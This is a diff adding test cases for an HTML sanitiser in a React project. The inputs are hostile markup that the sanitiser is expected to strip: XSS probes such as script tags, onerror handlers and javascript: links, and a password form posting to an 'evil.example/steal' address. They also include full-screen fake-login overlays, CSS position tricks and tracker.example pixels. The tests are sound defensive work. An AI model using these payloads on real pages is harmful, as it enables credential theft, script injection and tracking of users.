@@ -1,13 +1,51 @@
 import { fireEvent, render, screen } from '@testing-library/react';
+import { Config } from '../config/Config';
 import { getCustomRenderForALabel } from './CustomRender';
 import { ServiceHtml, escapeHtml, sanitizeServiceHtml } from './ServiceHtml';
 
+const service = new URL(Config.domain).origin;
+const pixel = 'data:image/png;base64,iVBORw0KGgo=';
+
 describe('service HTML', () => {
   it.each([
-    ['<p>Hi<script>alert(1)</script></p>', '<p>Hi</p>'],
-    ['<img src="x" onerror="alert(1)">', '<img src="x">'],
-    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
+    // kept
     ['<a href="https://example.org">x</a>', '<a href="https://example.org">x</a>'],
+    ['<p style="color: red; font-weight: bold;">Hi</p>', '<p style="color: red; font-weight: bold;">Hi</p>'],
+    ['<p style="position: relative; top: 2px;">Hi</p>', '<p style="position: relative; top: 2px;">Hi</p>'],
+    [`<img src="${service}/rest/file/a.png" alt="a">`, `<img src="${service}/rest/file/a.png" alt="a">`],
+    [`<img src="${pixel}">`, `<img src="${pixel}">`],
+    [`<img srcset="${service}/a.png 1x, ${service}/b.png 2x">`, `<img srcset="${service}/a.png 1x, ${service}/b.png 2x">`],
+    ['<table><tbody><tr><td>1</td></tr></tbody></table>', '<table><tbody><tr><td>1</td></tr></tbody></table>'],
+    // scripts, handlers and unsafe links
+    ['<p>Hi<script>alert(1)</script></p>', '<p>Hi</p>'],
+    [`<img src="${pixel}" onerror="alert(1)">`, `<img src="${pixel}">`],
+    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
+    ['<iframe src="https://evil.example"></iframe><object data="x"></object>ok', 'ok'],
+    // forms and their controls
+    [
+      '<form action="https://evil.example/steal" method="post"><input name="pw" type="password"><button type="submit">Log in</button></form>',
+      'Log in',
+    ],
+    ['<select name="s"><option>One</option></select><textarea>typed</textarea>', 'Onetyped'],
+    ['<fieldset><output>3</output></fieldset><datalist><option value="a"></option></datalist>', '3'],
+    ['<a href="https://example.org" formaction="https://evil.example">x</a>', '<a href="https://example.org">x</a>'],
+    // boxes that leave the text's flow
+    [
+      '<div style="position: fixed; inset: 0; z-index: 9999; color: red;">Enter your password</div>',
+      '<div style="inset: 0px; z-index: 9999; color: red;">Enter your password</div>',
+    ],
+    ['<div style="position:sticky;top:0">Top</div>', '<div style="top: 0px;">Top</div>'],
+    ['<div style="POSITION: Fixed">x</div>', '<div>x</div>'],
+    ['<div style="position: -webkit-sticky">x</div>', '<div>x</div>'],
+    ['<div style="--p: fixed; position: var(--p)">x</div>', '<div style="--p: fixed;">x</div>'],
+    ['<style>body { display: none }</style><p>x</p>', '<p>x</p>'],
+    // pictures from elsewhere
+    ['<img src="https://tracker.example/p.gif" alt="t">', '<img alt="t">'],
+    ['<img src="//tracker.example/p.gif">', '<img>'],
+    [`<img src="${pixel}" srcset="${service}/a.png 1x, https://tracker.example/b.png 2x">`, `<img src="${pixel}">`],
+    ['<picture><source srcset="https://tracker.example/a.webp"></picture>', '<picture><source></picture>'],
+    ['<video poster="https://tracker.example/p.png" src="https://tracker.example/v.mp4"></video>', '<video></video>'],
+    ['<p style="background-image: url(https://tracker.example/p.gif); color: blue;">x</p>', '<p style="color: blue;">x</p>'],
   ])('%s is sanitised to %s', (html, clean) => {
     expect(sanitizeServiceHtml(html)).toBe(clean);
   });
